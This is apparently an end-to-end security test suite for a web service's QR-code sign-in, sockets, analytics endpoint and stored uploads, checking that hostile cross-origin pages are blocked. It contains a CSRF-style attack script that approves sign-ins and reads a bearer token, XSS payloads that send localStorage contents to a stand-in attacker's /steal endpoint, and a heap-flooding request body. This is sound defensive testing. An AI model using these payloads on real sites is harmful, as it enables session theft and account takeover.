import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Frame, Page } from 'playwright-core';
import { createServer as createDevServer, type ViteDevServer } from 'vite';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { seedSession, startE2e, type E2eEnv } from './harness';

/**
 * Pages of another site on this machine (another loopback port) that try to
 * get a bearer token out of the local service.
 */
let env: E2eEnv;
let attacker: Server;
let attackerUrl: string;
/** What stolen values reached the hostile site. */
const stolen: string[] = [];

/** What a hostile page runs: read the confirm pages, post approvals, then ask for the token. */
function attackScript(service: string): string {
  // Returned as source text because it runs inside a foreign page; only the service address is
  // filled in here, and the other values are arguments. Each flag is set after its read succeeds
  // and failures are swallowed, so a blocked step leaves false or null and the next one still
  // runs. A no-cors post gives the page an unreadable response, so its effect can only be seen at
  // the service. The form post goes through a named iframe to keep the page from navigating away,
  // and waits at most 3 seconds.
  return `
async function attack(ticket, scene, victimId) {
  const report = { readForm: false, readList: false, token: null };
  try { await (await fetch('${service}/wx/confirm?ticket=' + encodeURIComponent(ticket))).text(); report.readForm = true; } catch {}
  try { await (await fetch('${service}/wx/confirm')).text(); report.readList = true; } catch {}
  const fields = new URLSearchParams({ ticket, userId: String(victimId) });
  await fetch('${service}/wx/confirm', { method: 'POST', mode: 'no-cors', body: fields }).catch(() => {});
  await new Promise((resolve) => {
    const frame = document.createElement('iframe');
    frame.name = 'sink';
    frame.onload = resolve;
    document.body.appendChild(frame);
    const form = document.createElement('form');
    form.method = 'post';
    form.action = '${service}/wx/confirm';
    form.target = 'sink';
    for (const [name, value] of fields) {
      const input = document.createElement('input');
      input.name = name;
      input.value = value;
      form.appendChild(input);
    }
    document.body.appendChild(form);
    form.submit();
    setTimeout(resolve, 3000);
  });
  try {
    const answer = await (await fetch('${service}/readapi/queryWxUser', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ scene }) })).json();
    report.token = answer && answer.data && answer.data.token ? answer.data.token : null;
  } catch {}
  return report;
}`;
}

beforeAll(async () => {
  env = await startE2e();
  const script = attackScript(env.url);
  attacker = createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://x');
    if (url.pathname === '/steal') {
      stolen.push(url.searchParams.get('v') ?? '');
      res.writeHead(204);
      res.end();
      return;
    }
    if (url.pathname === '/framed') {
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
      res.end('<!doctype html><body><iframe sandbox="allow-scripts" srcdoc="<body>frame</body>"></iframe></body>');
      return;
    }
    // The same attack from the page itself, or from a sandboxed frame whose origin is "null".
    const page =
      url.pathname === '/sandboxed'
        ? `<!doctype html><body><iframe sandbox="allow-scripts allow-forms" srcdoc="${`<body><script>${script}
window.addEventListener('message', async (event) => parent.postMessage(await attack(...event.data), '*'));
parent.postMessage('ready', '*');
</script></body>`.replace(/&/g, '&amp;').replace(/"/g, '&quot;')}"></iframe><script>
window.addEventListener('message', (ready) => {
  if (ready.data !== 'ready') return;
  window.attack = (...args) => new Promise((resolve) => {
    window.addEventListener('message', (event) => resolve(event.data), { once: true });
    document.querySelector('iframe').contentWindow.postMessage(args, '*');
  });
});
</script></body>`
        : `<!doctype html><body><script>${script}\nwindow.attack = attack;</script></body>`;
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    res.end(page);
  });
  await new Promise<void>((resolve) => attacker.listen(0, '127.0.0.1', resolve));
  attackerUrl = `http://127.0.0.1:${(attacker.address() as AddressInfo).port}`;
});

afterAll(async () => {
  await env?.close();
  await new Promise((resolve) => attacker?.close(resolve));
});

/**
 * Mirrors the report object built in the script text. The compiler cannot compare the two, so a
 * field changed in one must be changed in the other.
 */
type Report = { readForm: boolean; readList: boolean; token: string | null };

describe('sign-in from another site', () => {
  it.each([
    ['another loopback origin', '/plain'],
    ['a sandboxed frame (origin null)', '/sandboxed'],
  ])('cannot read the confirm pages or approve a waiting sign-in from %s', async (_name, path) => {
    const victim = await env.control.createUser({ nickname: '受害者' });
    // The current time in hex, 11 digits, is padded to 24 with 13 leading zeros, which gives
    // separate runs separate scenes.
    const scene = `login_${Date.now().toString(16).padStart(24, '0')}`;
    // Sent without a token, as by a browser that is not signed in yet.
    const { data } = await env.control.api<{ ticket: string }>('POST', '/readapi/getWxLoginCode', null, { scene });
    const context = await env.newContext();
    const page = await context.newPage();
    await page.goto(`${attackerUrl}${path}`);
    // The sandboxed variant defines the function only after its frame has reported, so a finished
    // navigation is not enough.
    await page.waitForFunction(() => typeof (window as unknown as { attack?: unknown }).attack === 'function');
    // The page is handed the real ticket, scene and user id, so the result does not rest on those
    // being hard to guess.
    const report = await page.evaluate(
      ([ticket, sceneId, victimId]) => (window as unknown as { attack: (...args: unknown[]) => Promise<Report> }).attack(ticket, sceneId, victimId),
      [data.ticket, scene, victim.user.id] as const,
    );
    expect(report).toEqual({ readForm: false, readList: false, token: null });
    // The page cannot read the outcome of its blind posts, so the service's ticket list decides:
    // the ticket must still be waiting with no user attached. A ticket absent from the list fails
    // the check too.
    const { tickets } = await env.control.get<{ tickets: { ticket: string; status: string; userId: number | null }[] }>('/wx-tickets');
    expect(tickets.find((t) => t.ticket === data.ticket)).toMatchObject({ status: 'waiting', userId: null });
    await context.close();
  });
});

/** The attacker's page and its sandboxed frame (origin "null"), in a fresh context. */
async function attackerFrames(): Promise<{ page: Page; frame: Frame; close: () => Promise<void> }> {
  const context = await env.newContext();
  const page = await context.newPage();
  await page.goto(`${attackerUrl}/framed`);
  await expect.poll(() => page.frames().length).toBe(2);
  const frame = page.frames().find((f) => f !== page.mainFrame())!;
  await frame.waitForLoadState();
  expect(await frame.evaluate(() => origin)).toBe('null');
  return { page, frame, close: () => context.close() };
}

/** What a page gets when it posts ten sign-in requests of its own scenes the ways a page can without asking first. */
function floodTickets(target: Page | Frame, service: string, scenes: string[]) {
  return target.evaluate(
    async ({ service, scenes }) => {
      const sent = scenes.flatMap((scene) => [
        fetch(`${service}/readapi/getWxLoginCode`, { method: 'POST', mode: 'no-cors', body: new URLSearchParams({ scene }) }),
        fetch(`${service}/readapi/getWxLoginCode`, { method: 'POST', mode: 'no-cors', headers: { 'Content-Type': 'text/plain' }, body: JSON.stringify({ scene }) }),
      ]);
      await Promise.allSettled(sent);
      // Asked the readable way, no ticket comes back.
      return fetch(`${service}/readapi/getWxLoginCode`, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ scene: scenes[0] }) }).then(
        async (res) => ((await res.text()).includes('"ticket"') ? 'read' : 'refused'),
        () => 'refused',
      );
    },
    { service, scenes },
  );
}

/** Polls the sign-in status of a scene from a page, the readable way and blindly; 'token' if it ever reads one. */
function pollToken(target: Page | Frame, service: string, scene: string) {
  return target.evaluate(
    async ({ service, scene }) => {
      for (let i = 0; i < 3; i += 1) {
        await fetch(`${service}/readapi/queryWxUser`, { method: 'POST', mode: 'no-cors', headers: { 'Content-Type': 'text/plain' }, body: JSON.stringify({ scene }) }).catch(() => undefined);
        const answer = await fetch(`${service}/readapi/queryWxUser`, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ scene }) })
          .then((res) => res.json())
          .catch(() => null);
        if (answer?.data?.token) return 'token';
      }
      return 'none';
    },
    { service, scene },
  );
}

/** How a socket opened by the page ends: 'open' or 'refused'. */
function openSocket(target: Page | Frame, address: string) {
  return target.evaluate(
    (address) =>
      new Promise<string>((resolve) => {
        const ws = new WebSocket(address);
        ws.onopen = () => {
          ws.close();
          resolve('open');
        };
        ws.onerror = () => resolve('refused');
      }),
    address,
  );
}

const sceneOf = (tag: number, i: number) => `login_${tag.toString(16).padStart(12, '0')}${i.toString(16).padStart(12, '0')}`;
const ticketsOf = async (scenes: string[]) => {
  const { tickets } = await env.control.get<{ tickets: { scene: string; ticket: string; status: string }[] }>('/wx-tickets');
  return tickets.filter((t) => scenes.includes(t.scene));
};

describe('a sign-in token for another site, tried again the way it was taken', () => {
  it('makes no ticket from form or text posts, lists no waiting sign-in, and hands no token to a sandboxed frame', async () => {
    const { page, frame, close } = await attackerFrames();
    const scenes = Array.from({ length: 10 }, (_, i) => sceneOf(Date.now(), i));
    expect(await floodTickets(page, env.url, scenes.slice(0, 5))).toBe('refused');
    expect(await floodTickets(frame, env.url, scenes.slice(5))).toBe('refused');
    expect(await ticketsOf(scenes)).toEqual([]);

    // The user's own sign-in is waiting; the confirm page opened without its ticket shows none.
    const mine = sceneOf(Date.now(), 99);
    const { data } = await env.control.api<{ ticket: string }>('POST', '/readapi/getWxLoginCode', null, { scene: mine });
    const phone = await page.context().newPage();
    await phone.goto(`${env.url}/wx/confirm`);
    await expect.poll(() => phone.locator('main').innerText()).toContain('扫描窗口中的二维码');
    expect(await phone.locator('a, form, button, input').count()).toBe(0);
    expect(await phone.content()).not.toContain(data.ticket);

    // Approved on its own page, its token stays for the client that asked, however the frame polls.
    await phone.goto(`${env.url}/wx/confirm?ticket=${encodeURIComponent(data.ticket)}`);
    await phone.getByRole('button', { name: '确认登录' }).click();
    await expect.poll(() => phone.locator('h1').innerText()).toBe('登录成功');
    expect(await pollToken(frame, env.url, mine)).toBe('none');
    expect(await pollToken(page, env.url, mine)).toBe('none');
    expect((await env.control.api<{ token?: string }>('POST', '/readapi/queryWxUser', null, { scene: mine })).data?.token).toMatch(/^[0-9a-f]{48}$/);
    await close();
  });

  it('opens neither the notification socket nor a live socket for a sandboxed frame or another site', async () => {
    const victim = await env.control.createUser({ nickname: '被监听者' });
    const started = await env.control.api<{ meetingJoinUrl: string }>('POST', '/readapi/startRealtimeMeetingTask', victim.token, { language: 'cn', outputLevel: 2 });
    expect(started.code).toBe(0);
    const notices = `${env.url.replace('http', 'ws')}/ws?client_id=${victim.user.id}_web&project_name=file_to_text`;
    const { page, frame, close } = await attackerFrames();
    for (const target of [frame, page]) {
      expect(await openSocket(target, notices)).toBe('refused');
      expect(await openSocket(target, started.data.meetingJoinUrl)).toBe('refused');
    }
    // The service's own page still opens both.
    const own = await page.context().newPage();
    await own.goto(`${env.url}/site/`);
    expect(await openSocket(own, notices)).toBe('open');
    expect(await openSocket(own, started.data.meetingJoinUrl)).toBe('open');
    await close();
  });
});

describe('the stand-in tracker', () => {
  type Kept = { events: { arguments?: unknown[] }[] };
  const sent = (events: Kept['events'], name: string) => events.filter((event) => event.arguments?.[0] === name).length;
  /** Sends a beacon named `name` every way a page can without asking first, and the flood body that once filled the service's heap. */
  const beacons = (target: Page | Frame, service: string, name: string) =>
    target.evaluate(
      async ({ service, name }) => {
        const body = JSON.stringify({ action: 'aplus.record', arguments: [name, 'CLK', {}], meta: {}, at: Date.now() });
        navigator.sendBeacon(`${service}/analytics/collect`, body);
        await fetch(`${service}/analytics/collect`, { method: 'POST', mode: 'no-cors', headers: { 'Content-Type': 'text/plain' }, body }).catch(() => undefined);
        await fetch(`${service}/analytics/collect`, { method: 'POST', mode: 'no-cors', body: `[${Array(21000).fill('{}')}]` }).catch(() => undefined);
      },
      { service, name },
    );

  it('keeps no beacon of another site or of a sandboxed frame, and still those of its own page', async () => {
    const { page, frame, close } = await attackerFrames();
    const statuses: number[] = [];
    page.on('response', (response) => {
      if (response.url().endsWith('/analytics/collect')) statuses.push(response.status());
    });
    await beacons(page, env.url, 'from_another_site');
    await beacons(frame, env.url, 'from_a_sandboxed_frame');
    await expect.poll(() => statuses.length).toBe(6);
    expect(statuses).toEqual(Array(6).fill(403));

    const own = await page.context().newPage();
    await own.goto(`${env.url}/site/`);
    await beacons(own, env.url, 'from_its_own_page');
    await expect.poll(async () => sent((await env.control.get<Kept>('/analytics')).events, 'from_its_own_page')).toBe(2);
    const { events } = await env.control.get<Kept>('/analytics');
    expect([sent(events, 'from_another_site'), sent(events, 'from_a_sandboxed_frame')]).toEqual([0, 0]);
    await close();
  });
});

describe('the dev server', () => {
  let dev: ViteDevServer;
  let devUrl: string;
  beforeAll(async () => {
    process.env.VITE_DEV_PROXY = env.url;
    dev = await createDevServer({
      configFile: new URL('../vite.config.ts', import.meta.url).pathname,
      logLevel: 'silent',
      server: { host: '127.0.0.1', port: 0, strictPort: false, hmr: false, watch: null },
      optimizeDeps: { noDiscovery: true, include: [] },
    });
    await dev.listen();
    devUrl = `http://127.0.0.1:${(dev.httpServer!.address() as AddressInfo).port}`;
  }, 60_000);
  afterAll(async () => {
    delete process.env.VITE_DEV_PROXY;
    await dev?.close();
  });

  it('passes on its own page\'s calls and sockets, and nothing of another site or a sandboxed frame', async () => {
    const seed = await env.control.createUser();
    const notices = `${devUrl.replace('http', 'ws')}/ws?client_id=${seed.user.id}_web&project_name=file_to_text`;
    const context = await env.newContext();
    const own = await context.newPage();
    await own.goto(`${devUrl}/@vite/client`);
    const scene = sceneOf(Date.now(), 7);
    const answer = await own.evaluate(
      (scene) => fetch('/readapi/getWxLoginCode', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ scene }) }).then((res) => res.json()),
      scene,
    );
    expect(answer).toMatchObject({ code: 0 });
    expect(await openSocket(own, notices)).toBe('open');
    await context.close();

    const { page, frame, close } = await attackerFrames();
    const scenes = Array.from({ length: 10 }, (_, i) => sceneOf(Date.now() + 1, i));
    expect(await floodTickets(page, devUrl, scenes.slice(0, 5))).toBe('refused');
    expect(await floodTickets(frame, devUrl, scenes.slice(5))).toBe('refused');
    expect(await ticketsOf(scenes)).toEqual([]);
    for (const target of [frame, page]) expect(await openSocket(target, notices)).toBe('refused');
    await close();
  });
});

describe('stored objects opened by their address', () => {
  it.each([
    ['an HTML page', 'text/html'],
    ['an SVG picture', 'image/svg+xml'],
    ['plain text holding HTML', 'text/plain'],
    ['a "picture" holding HTML', 'image/png'],
  ])('%s runs no script and cannot read the page storage', async (_name, contentType) => {
    // Emptied in place because the server's handler pushes to this same array; otherwise values
    // from an earlier case would count here.
    stolen.length = 0;
    const { context, seed } = await env.openPage();
    // Needs no script: if the object is rendered as HTML and may load images, the request itself
    // records "ran".
    const payload = `<img src="${attackerUrl}/steal?v=ran" onerror="1">`;
    // Falls back to "none", so a script that runs is recorded even when the storage key is absent.
    const script = `new Image().src = '${attackerUrl}/steal?v=' + encodeURIComponent(localStorage.getItem('user-storage') || 'none');`;
    // SVG needs an XML root of its own. The other types share one HTML body, so for text/plain and
    // image/png the content contradicts the declared type.
    const body =
      contentType === 'image/svg+xml'
        ? `<svg xmlns="http://www.w3.org/2000/svg"><script>${script}</script></svg>`
        : `<!doctype html><html><body>${payload}<script>${script}</script></body></html>`;
    // Removing non-word characters gives one key per type: image/svg+xml becomes imagesvgxml.
    const key = `lssj/upload/${seed!.user.id}/object-${contentType.replace(/\W/g, '')}`;
    const placed = await fetch(`${env.url}/__test/objects?key=${encodeURIComponent(key)}&contentType=${encodeURIComponent(contentType)}`, { method: 'POST', body });
    const { url } = (await placed.json()) as { url: string };
    await seedSession(context, seed!);
    const page = await context.newPage();
    // A download aborts the navigation; a shown document stays.
    await page.goto(url).catch(() => undefined);
    // That nothing arrives cannot be polled for, so a fixed second gives any request time to reach
    // the server.
    await page.waitForTimeout(1000);
    expect(stolen).toEqual([]);
    await context.close();
  });
});

describe('the page policy', () => {
  it('lets the page run with no violation, runs no injected inline script, and cannot be framed by another site', async () => {
    const context = await env.newContext();
    const seed = await env.control.createUser();
    await seedSession(context, seed);
    // Init scripts run before the page's own, so violations during the first load are collected
    // too.
    await context.addInitScript(() => {
      const seen: string[] = [];
      (window as unknown as { __violations: string[] }).__violations = seen;
      document.addEventListener('securitypolicyviolation', (event) => seen.push(`${event.violatedDirective} ${event.blockedURI}`));
    });
    const page = await context.newPage();
    const answer = await page.goto(`${env.url}/transferText`);
    expect(answer!.headers()['content-security-policy']).toContain("frame-ancestors 'none'");
    await page.getByRole('button', { name: /转写记录/ }).click();
    await page.waitForLoadState('networkidle');
    // Has to be read before the injection below, which is meant to be blocked and would add a
    // violation of its own.
    expect(await page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)).toEqual([]);

    // An inline script that is allowed runs as soon as it is appended. If the policy blocks it,
    // __injected stays undefined and the result is false.
    const ran = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__injected = true';
      document.head.appendChild(script);
      await new Promise((resolve) => setTimeout(resolve, 100));
      return (window as unknown as { __injected?: boolean }).__injected ?? false;
    });
    expect(ran).toBe(false);

    const framing = await context.newPage();
    await framing.goto(`${attackerUrl}/plain`);
    await framing.evaluate((src) => {
      const frame = document.createElement('iframe');
      frame.src = src;
      document.body.appendChild(frame);
    }, `${env.url}/transferText`);
    await framing.waitForTimeout(1500);
    const framed = framing.frames().find((frame) => frame !== framing.mainFrame());
    // A blocked frame shows a document without #root, or refuses evaluation; both give -1. A
    // loaded page would give 0 or more, even before it has rendered anything.
    expect(await framed!.evaluate(() => document.getElementById('root')?.childElementCount ?? -1).catch(() => -1)).toBe(-1);
    await context.close();
  });
});
